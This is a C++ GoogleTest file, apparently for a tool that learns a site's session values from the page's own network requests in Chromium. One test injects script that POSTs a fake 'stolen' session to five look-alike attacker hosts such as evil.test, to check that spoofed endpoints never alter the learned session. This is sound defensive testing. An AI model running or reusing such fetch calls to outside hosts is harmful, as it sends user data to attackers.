// Session learning from the site page's own data requests, in real Chromium.
#include <gtest/gtest.h>

#include "support/site_page.hpp"

namespace qiv::test {
namespace {
namespace b = qiv_single_bet_test_v1_5;

TEST(SessionLearning, CompletesFromThePagesOwnRequests) {
  SitePage& page = shared_site_page();
  b::clear_site_session();
  ASSERT_TRUE(page.learn_until_complete());
  Json state = page.site->sim().control_get("/state");
  auto s = b::site_session();
  EXPECT_EQ(s.session_uid, state["uid"].get<std::string>());
  EXPECT_EQ(s.session_ver, state["ver"].get<std::string>());
  EXPECT_FALSE(s.session_ts.empty());
  EXPECT_EQ(s.transform_url, page.site->site_url() + "transform.php?ver=" + state["ver"].get<std::string>());
}

TEST(SessionLearning, LookAlikeHostsInRealRequestsNeverChangeTheSession) {
  SitePage& page = shared_site_page();
  ASSERT_TRUE(page.learn_until_complete());
  const auto before = b::site_session();
  const std::string host = page.site->host();
  // The page itself posts a stolen-looking session to addresses that only resemble
  // the site's data endpoint; the browser reports them as it sends them.
  std::string script =
      "(() => { const body = 'uid=stolen&ver=stolen&ts=1';"
      " const urls = ['https://evil." + host + "/transform.php',"
      " 'https://" + host + ".evil.test/transform.php',"
      " 'https://evil.test/" + host + "/transform.php',"
      " 'https://evil.test/transform.php?host=" + host + "',"
      " 'https://" + host + "/index.php?x=transform'];"
      " for (const u of urls) fetch(u, {method: 'POST', body}).catch(() => 0);"
      " return urls.length; })()";
  Json r = b::cdp_call(*page.ws, "Runtime.evaluate", Json{{"expression", script}, {"returnByValue", true}},
                       &page.pending, 10);
  ASSERT_EQ(r["result"]["value"], 5);
  // Their request events arrive during the evaluation (then they are queued) or after.
  std::vector<Json> events(page.pending.begin(), page.pending.end());
  for (auto& m : page.read_requests(std::chrono::milliseconds(1500))) events.push_back(m);
  std::vector<Json> stolen;
  for (auto& m : events)
    if (m.value("method", "") == "Network.requestWillBeSent" &&
        m["params"]["request"].value("postData", "").find("stolen") != std::string::npos)
      stolen.push_back(m);
  ASSERT_EQ(stolen.size(), 5u);
  for (auto& m : stolen) {
    const Json& req = m["params"]["request"];
    b::learn_session(req.value("url", ""), req.value("postData", ""));
    EXPECT_EQ(b::site_session(), before) << req.value("url", "");
  }
}

}  // namespace
}  // namespace qiv::test
